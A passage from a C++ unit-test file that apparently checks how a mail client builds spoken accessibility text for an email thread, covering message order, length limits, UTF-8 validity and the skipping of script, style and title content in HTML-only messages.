                m->set_snippet(c.snippet);
                messages.push_back(m);
            }
            page = spoken_page(messages, c.limit);
        });
        EXPECT_EQ(page.label, "subject 1, from Ann Lee");
        // Fails for invalid bytes passed on from the mail and for a cut through the middle of a
        // letter.
        EXPECT_TRUE(g_utf8_validate(page.description.data(),
                                    static_cast<gssize>(page.description.size()), nullptr));
        EXPECT_LE(page.description.size(), c.at_most + std::string("…").size());
        // The search goes on from the end of the last piece found, so the pieces must appear in
        // the listed order and can't overlap.
        std::size_t at = 0;
        for (const auto& piece : c.read) {
            const auto found = page.description.find(piece, at);
            EXPECT_NE(found, std::string::npos) << piece << " in " << page.description;
            if (found != std::string::npos) at = found + piece.size();
        }
        for (const auto& piece : c.unread)
            EXPECT_EQ(page.description.find(piece), std::string::npos) << piece;
    }
    // With no messages both strings are empty, so no stray heading or separator is read.
    const auto none = spoken_page({});
    EXPECT_TRUE(none.label.empty());
    EXPECT_TRUE(none.description.empty());
}

// The message the page shows open is read first and whole, an HTML-only one
// as the text its cleaned body shows; the older ones follow as room allows.
TEST_F(ThreadPageTest, TheShownMessageIsReadFirstAndWholeEvenWhenItIsHtmlOnly) {
    // Three bodies of at least 1700 characters come to more than 5100, long enough to make the
    // order count when room runs short.
    const std::string filler(1700, 'x');
    VKOSpokenPage page;
    write([&](transaction& tx) {
        std::vector<std::shared_ptr<VKOMessage>> messages;
        for (int i = 0; i < 2; ++i) {
            auto m = message(tx, "spoken-order", i, "older " + std::to_string(i), "");
            m->set_text("OLDER " + std::to_string(i) + " " + filler);
            messages.push_back(m);
        }
        auto newest = message(tx, "spoken-order", 2, "newest",
                              "<html><head><title>TITLE</title><style>p{color:red}</style></head>"
                              "<body><script>alert(1)</script><p>Newest <b>news</b></p><p>" +
                                  filler + "</p><p>END OF NEWEST</p></body></html>");
        // The empty text makes this message HTML-only, and the snippet is a decoy: it must not be
        // read while the HTML body has text.
        newest->set_text(std::string());
        newest->set_snippet(std::string("SNIPPET ONLY"));
        messages.push_back(newest);
        page = spoken_page(messages);
    });
    const auto& d = page.description;
    // "Newest <b>news</b>" has to come out with a single space, so inline markup must not break
    // the line or the words.
    const auto shown = d.find("Newest news");
    ASSERT_NE(shown, std::string::npos) << d;
    // The marker stands behind the filler, so finding it shows that the newest message was not cut
    // short.
    EXPECT_NE(d.find("END OF NEWEST", shown), std::string::npos) << d;
    EXPECT_LT(shown, d.find("OLDER 1")) << d;
    // A text that isn't found gives `npos`, the largest value. A missing "OLDER 0" therefore
    // passes, as the oldest may be cut for room, while a missing "OLDER 1" fails.
    EXPECT_LT(d.find("OLDER 1"), d.find("OLDER 0")) << d;
    // "alert", "color" and "TITLE" stand for the contents of the script, style and title elements,
    // which a browser doesn't show in the body and so must not be read out.
    for (const char* unread : {"SNIPPET ONLY", "<", "alert", "color", "TITLE"})
        EXPECT_EQ(d.find(unread), std::string::npos) << unread;
}

}  // namespace
}  // namespace kova_test
